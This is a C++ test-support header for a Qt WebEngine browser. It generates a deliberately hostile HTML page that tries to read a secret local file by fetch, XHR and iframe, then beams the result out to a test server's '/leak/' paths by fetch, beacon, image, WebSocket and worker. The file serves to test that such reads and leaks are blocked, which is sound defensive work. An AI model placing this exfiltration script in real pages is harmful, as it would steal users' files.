// A document of this computer that does what a hostile one would: its script reads a file of the
// user's (by fetch, by XMLHttpRequest, through a frame) and, from the moment it runs, sends what
// it read to the web every 25 ms in every way a page has (fetch, a beacon, a picture, a web
// socket, a worker of data: that has no origin of its own) to paths under "/leak/". What its script
// read is kept in the body's "data-got" attribute ("how:text|..."), which the tests read. Its
// buttons #back, #forward and #go call history.back(), history.forward() and history.go(-1); its
// link #out leads to `out`.
#pragma once

#include <QColor>
#include <QStringList>
#include <QWebEnginePage>
#include <algorithm>
#include <string>
#include <vector>

#include "testsupport/ui_test.h"
#include "testsupport/web_view_input.h"

namespace tamsel::testing {

// What the prying document draws, and what the tests put into the file it reads.
inline const QColor kPryingColour(192, 96, 32);
constexpr char kPryingSecret[] = "SECRET-4711";

inline std::string PryingPage(const std::string& secretUrl, const std::string& webBase,
                              const std::string& out) {
  std::string socketBase = webBase;
  if (socketBase.compare(0, 4, "http") == 0) socketBase.replace(0, 4, "ws");
  const std::string button = " style=\"width: 160px; height: 60px; margin: 10px\"";
  return "<!doctype html><html><head><title>Prying</title></head>"
         "<body style=\"margin: 0; background: " +
         kPryingColour.name().toStdString() + "\"><button id=\"back\" onclick=\"history.back()\"" +
         button + ">back</button><button id=\"forward\" onclick=\"history.forward()\"" + button +
         ">forward</button><button id=\"go\" onclick=\"history.go(-1)\"" + button +
         ">go</button><a id=\"out\" href=\"" + out +
         "\" style=\"display: inline-block; padding: 20px; font-size: 30px\">out</a><script>\n"
         "const secret = '" +
         secretUrl + "', web = '" + webBase + "', socket = '" + socketBase +
         "';\n"
         "const got = [];\n"
         "const keep = (how, text) => { got.push(how + ':' + text);"
         " document.body.dataset.got = got.join('|'); };\n"
         "fetch(secret).then(r => r.text()).then(t => keep('fetch', t), () => keep('fetch', "
         "'refused'));\n"
         "try { const x = new XMLHttpRequest(); x.open('GET', secret, false); x.send();"
         " keep('xhr', x.responseText); } catch (e) { keep('xhr', 'refused'); }\n"
         "const frame = document.createElement('iframe'); frame.src = secret;\n"
         "frame.onload = () => { try { keep('frame', frame.contentDocument.body.innerText); }"
         " catch (e) { keep('frame', 'refused'); } };\n"
         "document.body.appendChild(frame);\n"
         "const send = () => {\n"
         "  const data = encodeURIComponent(got.join('|') || 'nothing');\n"
         "  fetch(web + '/leak/fetch?' + data, {mode: 'no-cors', keepalive: true}).catch(() => "
         "{});\n"
         "  navigator.sendBeacon(web + '/leak/beacon?' + data, data);\n"
         "  new Image().src = web + '/leak/picture?' + data + '&' + Math.random();\n"
         "  try { const s = new WebSocket(socket + '/leak/socket?' + data); s.onerror = () => {}; }"
         " catch (e) {}\n"
         "};\n"
         "setInterval(send, 25);\n"
         "try { new Worker('data:text/javascript,setInterval(() => fetch(\\'' + web +"
         " '/leak/worker\\', {mode: \\'no-cors\\'}).catch(() => {}), 5)'); } catch (e) {}\n"
         "document.title = 'Prying ran';\n"
         "</script></body></html>";
}

// What the prying document's script read, once it tried every way (within the time).
inline std::string PryingGot(QWebEnginePage* page, int timeoutMs) {
  std::string got;
  RunUntil(
      [&] {
        got = EvaluateInPage(page, "document.body.dataset.got || ''").toString().toStdString();
        return std::count(got.begin(), got.end(), '|') >= 2;
      },
      timeoutMs);
  return got;
}

// Whether what it read is nothing: each of its ways was refused.
inline bool PryingReadNothing(const std::string& got) {
  QStringList ways = QString::fromStdString(got).split(QLatin1Char('|'));
  ways.sort();
  return ways == QStringList{"fetch:refused", "frame:refused", "xhr:refused"};
}

// The paths of a server's requests that hold the secret or lie under "/leak/".
inline std::vector<std::string> PryingLeaks(const std::vector<std::string>& paths) {
  std::vector<std::string> leaks;
  for (const std::string& path : paths)
    if (path.find("/leak/") != std::string::npos || path.find(kPryingSecret) != std::string::npos)
      leaks.push_back(path);
  return leaks;
}

}  // namespace tamsel::testing
